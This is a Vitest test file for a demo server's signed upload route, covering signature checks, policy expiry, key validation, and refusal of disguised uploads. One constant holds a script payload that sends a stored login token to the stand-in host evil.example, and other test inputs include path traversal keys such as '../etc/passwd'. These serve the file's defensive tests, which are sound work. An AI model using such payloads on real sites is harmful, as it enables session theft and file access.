// @vitest-environment node
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { createHash, createHmac } from 'node:crypto'
import { existsSync, rmSync } from 'node:fs'
import { join } from 'node:path'
import type { FastifyInstance } from 'fastify'
import { buildServer } from '../../server/app.ts'
import { issueToken } from '../../server/auth.ts'
import type { DemoState } from '../../server/state.ts'
import { POLICY_SECONDS, checkForm, formSignature, parseMultipart, signUpload, validKey } from '../../server/routes/oss.ts'
import { OSS_DIR } from '../../server/data/bucket.ts'

// The vector the app's Web Crypto signer is checked against (tests/unit/ossupload.spec.ts).
const VECTOR = {
  secret: 'AbCdEfGh0123456789IjKlMnOpQrStUv',
  keyTime: '1766746185.123;1766749785.123',
  policy:
    '{"expiration":"2025-12-26T11:49:45.123Z","conditions":[{"q-sign-algorithm":"sha1"},{"q-ak":"AKIDexample0000000000000000000000000"},{"q-sign-time":"1766746185.123;1766749785.123"},{"bucket":"xianyu-demo-1250000000"}]}',
  signature: '7dafbbc2cd655ee332b085db7308dfcbc27b24f5',
}

let app: FastifyInstance
let state: DemoState
let token: string
const prefix = `test-${process.pid}/`

beforeAll(async () => {
  process.env.COS_SECRET_KEY = 'server-side-secret-0123456789abcd'
  ;({ app, state } = await buildServer({ mode: 'test', distDir: '/nonexistent' }))
  token = issueToken(state, 10001).token
})
afterAll(async () => {
  await app.close()
  rmSync(join(OSS_DIR, prefix), { recursive: true, force: true })
  delete process.env.COS_SECRET_KEY
})

// A file that opens like a PNG picture.
const PNG = Buffer.concat([Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]), Buffer.from('PNGDATA')])

function form(fields: Record<string, string>, file = PNG, name = 'a.png'): { payload: Buffer; headers: Record<string, string> } {
  const b = '----xyboundary'
  const parts = Object.entries(fields).map(([k, v]) => `--${b}\r\nContent-Disposition: form-data; name="${k}"\r\n\r\n${v}\r\n`)
  const payload = Buffer.concat([
    Buffer.from(parts.join('')),
    Buffer.from(`--${b}\r\nContent-Disposition: form-data; name="file"; filename="${name}"\r\nContent-Type: application/octet-stream\r\n\r\n`),
    file,
    Buffer.from(`\r\n--${b}--\r\n`),
  ])
  return { payload, headers: { 'content-type': `multipart/form-data; boundary=${b}` } }
}

async function signed(key: string) {
  const r = await app.inject({ method: 'POST', url: '/api/zelvaton/getCosToken', headers: { authorization: `Bearer ${token}` }, payload: { key } })
  return r.json() as { status: number; data: { fields: Record<string, string> } }
}

describe('signature', () => {
  it('matches an independent computation with Node crypto', () => {
    const signKey = createHmac('sha1', VECTOR.secret).update(VECTOR.keyTime).digest('hex')
    const textToSign = createHash('sha1').update(VECTOR.policy).digest('hex')
    const independent = createHmac('sha1', signKey).update(textToSign).digest('hex')
    expect(independent).toBe(VECTOR.signature)
    expect(formSignature(VECTOR.secret, VECTOR.keyTime, VECTOR.policy)).toBe(VECTOR.signature)
  })

  it('binds the policy to the key and the bucket and lasts at most 15 minutes', () => {
    const f = signUpload({ secretId: 'AKID', secretKey: 's', bucket: 'b' }, 'forum/images/x.png', 1_000_000)
    const doc = JSON.parse(Buffer.from(f.policy, 'base64').toString()) as { expiration: string; conditions: object[] }
    expect(doc.conditions).toContainEqual({ key: 'forum/images/x.png' })
    expect(doc.conditions).toContainEqual({ bucket: 'b' })
    expect(Date.parse(doc.expiration) - 1_000_000).toBe(POLICY_SECONDS * 1000)
    expect(f['q-key-time']).toBe('1000;1900')
  })

  it.each([
    ['a key of another upload', { key: 'forum/images/other.png' }],
    ['a wrong signature', { 'q-signature': '0'.repeat(40) }],
    ['another key id', { 'q-ak': 'AKIDother' }],
  ])('refuses %s', (_n, change) => {
    const s = { secretId: 'AKID', secretKey: 's', bucket: 'b' }
    const f = { ...signUpload(s, 'forum/images/x.png', 1_000_000) }
    expect(checkForm(s, { ...f }, 1_000_000)).toBeNull()
    expect(checkForm(s, { ...f, ...change }, 1_000_000)).not.toBeNull()
    expect(checkForm(s, { ...f }, 1_000_000 + POLICY_SECONDS * 1000 + 1)).toBe('request has expired')
  })

  it.each([['../etc/passwd', false], ['a/../../b', false], ['/abs', false], ['feedback/2026/01/02abc.png', true], ['images2026/01/02x.jpg', true]])(
    'key %s valid: %s',
    (key, valid) => expect(validKey(key)).toBe(valid),
  )

  it('parses the multipart form', () => {
    const { payload, headers } = form({ key: 'k', policy: 'p' })
    expect(parseMultipart(payload, headers['content-type']!)).toEqual({ fields: { key: 'k', policy: 'p' }, file: PNG })
  })
})

describe('bucket', () => {
  it('getCosToken needs a login and a sound key, and never sends the secret', async () => {
    expect((await app.inject({ method: 'POST', url: '/api/zelvaton/getCosToken', payload: { key: 'a.png' } })).json()).toMatchObject({ status: 110002 })
    expect((await signed('../x')).status).toBe(400)
    const r = await app.inject({ method: 'POST', url: '/api/zelvaton/getCosToken', headers: { authorization: `Bearer ${token}` }, payload: { key: `${prefix}a.png` } })
    expect(r.body).not.toContain('server-side-secret')
  })

  it('stores a signed upload (204), serves it, its thumbnail and a snapshot', async () => {
    const key = `${prefix}2026/01/02abcdefghijklmnop.png`
    const { data } = await signed(key)
    const { payload, headers } = form({ ...data.fields, success_action_status: '200' })
    const up = await app.inject({ method: 'POST', url: '/oss', payload, headers })
    expect(up.statusCode).toBe(204)
    expect(existsSync(join(OSS_DIR, key))).toBe(true)
    const served = await app.inject({ url: `/oss/${key}` })
    expect(served.rawPayload.equals(PNG)).toBe(true)
    expect(served.headers).toMatchObject({ 'content-type': 'image/png', 'x-content-type-options': 'nosniff', 'content-security-policy': 'sandbox' })
    const thumb = await app.inject({ url: `/oss/${encodeURIComponent(key)}?imageMogr2/strip/thumbnail/300x700>` })
    expect(thumb.rawPayload.equals(PNG)).toBe(true)
    const snap = await app.inject({ url: `/oss/${key}?ci-process=snapshot&time=0.79&format=jpg&width=300` })
    expect(snap.headers['content-type']).toContain('image/svg+xml')
    expect(snap.body).toContain('0.79s')
  })

  it('never signs or stores over an existing object: neither an upload nor a media file', async () => {
    const key = `${prefix}2026/01/03abcdefghijklmnop.png`
    const { data } = await signed(key)
    const first = form(data.fields)
    expect((await app.inject({ method: 'POST', url: '/oss', ...first })).statusCode).toBe(204)
    expect((await signed(key)).status).toBe(400)
    expect((await signed('static/car-model.png')).status).toBe(400)
    const again = form(data.fields, Buffer.concat([PNG, Buffer.from('OVERWRITE')]))
    expect((await app.inject({ method: 'POST', url: '/oss', ...again })).statusCode).toBe(403)
    expect((await app.inject({ url: `/oss/${key}` })).rawPayload.equals(PNG)).toBe(true)
  })

  const SCRIPT = '<script>fetch("//evil.example/?t=" + localStorage.getItem("xy:token"))</script>'
  it.each([
    ['an HTML page', 'x.html', `<!doctype html><html><body>${SCRIPT}</body></html>`],
    ['an SVG picture with a script', 'x.svg', `<svg xmlns="http://www.w3.org/2000/svg">${SCRIPT}</svg>`],
    ['a page named as a picture', 'x.png', `<html>${SCRIPT}</html>`],
    ['a page named as a video', 'x.mp4', `<html>${SCRIPT}</html>`],
  ])('refuses %s: no form for it, and no object when the form is forged for another type', async (_n, name, content) => {
    const key = `${prefix}2026/01/05${name}`
    const sign = await signed(key)
    if (!name.endsWith('.png') && !name.endsWith('.mp4')) {
      expect(sign.status).toBe(400)
      // A form signed for a picture does not carry a page either.
      const other = await signed(`${prefix}2026/01/05${name}.png`)
      const up = await app.inject({ method: 'POST', url: '/oss', ...form({ ...other.data.fields, key }, Buffer.from(content), name) })
      expect(up.statusCode).toBe(403)
    } else {
      const up = await app.inject({ method: 'POST', url: '/oss', ...form(sign.data.fields, Buffer.from(content), name) })
      expect(up.statusCode).toBe(403)
    }
    expect(existsSync(join(OSS_DIR, key))).toBe(false)
  })

  it.each([
    ['jpg', [0xff, 0xd8, 0xff, 0xe0]],
    ['webp', [...Buffer.from('RIFF'), 0, 0, 0, 0, ...Buffer.from('WEBP')]],
    ['gif', [...Buffer.from('GIF89a')]],
    ['heic', [0, 0, 0, 24, ...Buffer.from('ftypheic')]],
    ['mp4', [0, 0, 0, 24, ...Buffer.from('ftypisom')]],
    ['mov', [0, 0, 0, 20, ...Buffer.from('ftypqt  ')]],
    ['webm', [0x1a, 0x45, 0xdf, 0xa3]],
    ['mp3', [...Buffer.from('ID3'), 4, 0]],
    ['m4a', [0, 0, 0, 24, ...Buffer.from('ftypM4A ')]],
    ['wav', [...Buffer.from('RIFF'), 0, 0, 0, 0, ...Buffer.from('WAVE')]],
    ['aac', [0xff, 0xf1, 0x50, 0x80]],
  ])('stores a %s upload', async (ext, head) => {
    const key = `${prefix}2026/01/06media.${ext}`
    const { data } = await signed(key)
    const up = await app.inject({ method: 'POST', url: '/oss', ...form(data.fields, Buffer.concat([Buffer.from(head), Buffer.alloc(32)]), `m.${ext}`) })
    expect(up.statusCode).toBe(204)
  })

  it('refuses an expired or tampered form with 403', async () => {
    const key = `${prefix}late.png`
    const { data } = await signed(key)
    const tampered = form({ ...data.fields, key: `${prefix}other.png` })
    expect((await app.inject({ method: 'POST', url: '/oss', ...tampered })).statusCode).toBe(403)
    state.clockOffsetMs += (POLICY_SECONDS + 1) * 1000
    const late = form(data.fields)
    expect((await app.inject({ method: 'POST', url: '/oss', ...late })).statusCode).toBe(403)
    state.clockOffsetMs = 0
    expect(existsSync(join(OSS_DIR, key))).toBe(false)
  })
})

describe('recommendation list', () => {
  it('answers guests, and reports a stale token', async () => {
    expect((await app.inject({ url: '/api/zelvaton/recommendList' })).json()).toMatchObject({ status: 200 })
    const stale = issueToken(state, 10001, -10).token
    expect((await app.inject({ url: '/api/zelvaton/recommendList', headers: { authorization: `Bearer ${stale}` } })).json()).toMatchObject({ status: 110003 })
  })
})
